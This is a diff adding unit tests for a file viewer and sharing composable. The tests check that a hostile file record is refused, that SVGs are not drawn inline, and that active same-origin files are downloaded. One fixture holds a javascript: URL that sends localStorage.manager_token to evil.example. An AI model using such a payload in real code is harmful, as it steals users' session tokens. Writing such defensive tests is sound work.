@@ -258,3 +258,54 @@ describe('download and share', () => {
     expect(open.mock.calls[0][0]).toBe(`https://wa.me/?text=${encodeURIComponent('nota.pdf: https://files.example/nota.pdf')}`)
   })
 })
+
+describe('hostile records', () => {
+  const script: FileRecord = { id: 66, name: 'nota.pdf', url: 'javascript:fetch("https://evil.example/?t="+localStorage.manager_token)' }
+  const svg: FileRecord = { id: 67, name: 'logo.svg', path: 'uploads/logo.svg', mime_type: 'image/svg+xml' }
+
+  it('a refused address opens nothing and says so', () => {
+    const fa = useFileActions()
+    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined)
+    fa.openFile(script)
+    fa.openFileExternal(script)
+    expect([fa.showFileViewer.value, fa.viewerUrl.value]).toEqual([false, ''])
+    expect(click).not.toHaveBeenCalled()
+    expect(alerts).toEqual(['URL do arquivo nao encontrada', 'URL do arquivo nao encontrada'])
+  })
+
+  it.each([
+    ['download', (fa: FileActionsOf) => fa.downloadFile(script), 'Erro ao baixar arquivo. Tente novamente.'],
+    ['share', (fa: FileActionsOf) => fa.shareFile(script), 'Erro ao compartilhar: URL do arquivo nao encontrada'],
+    ['WhatsApp', (fa: FileActionsOf) => fa.shareViaWhatsApp(script), 'Erro ao compartilhar: URL do arquivo nao encontrada'],
+  ])('%s never hands a refused address on', async (_name, run, alert) => {
+    const writeText = vi.fn(async () => undefined)
+    vi.stubGlobal('navigator', { ...navigator, clipboard: { writeText } })
+    const open = vi.spyOn(window, 'open').mockImplementation(() => null)
+    await run(useFileActions())
+    expect([writeText, open, platform.share, platform.downloadUrlInBrowser].map((f) => f.mock.calls.length)).toEqual([0, 0, 0, 0])
+    expect(alerts).toEqual([alert])
+  })
+
+  it('the viewer tells a picture and a PDF from a file it must not draw', () => {
+    const fa = useFileActions()
+    fa.openFile(svg)
+    expect(fa.viewerKind.value).toBe('other')
+    fa.openFile({ id: 1, name: 'foto.png', path: 'a/foto.png' })
+    expect(fa.viewerKind.value).toBe('image')
+    fa.closeFileViewer()
+    expect([fa.viewerFile.value, fa.viewerKind.value]).toEqual([null, 'other'])
+  })
+
+  it('outside the app, an active file of the app origin is saved, not opened', async () => {
+    const fa = useFileActions()
+    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => undefined)
+    fa.openFile(svg)
+    fa.openFileExternal()
+    await vi.runAllTimersAsync()
+    expect(click).not.toHaveBeenCalled()
+    expect(platform.downloadUrlInBrowser).toHaveBeenCalledWith(`${BACKEND_URL}/view/uploads/logo.svg`, 'logo.svg')
+    expect(fa.showFileViewer.value).toBe(false)
+  })
+})
+
+type FileActionsOf = ReturnType<typeof useFileActions>
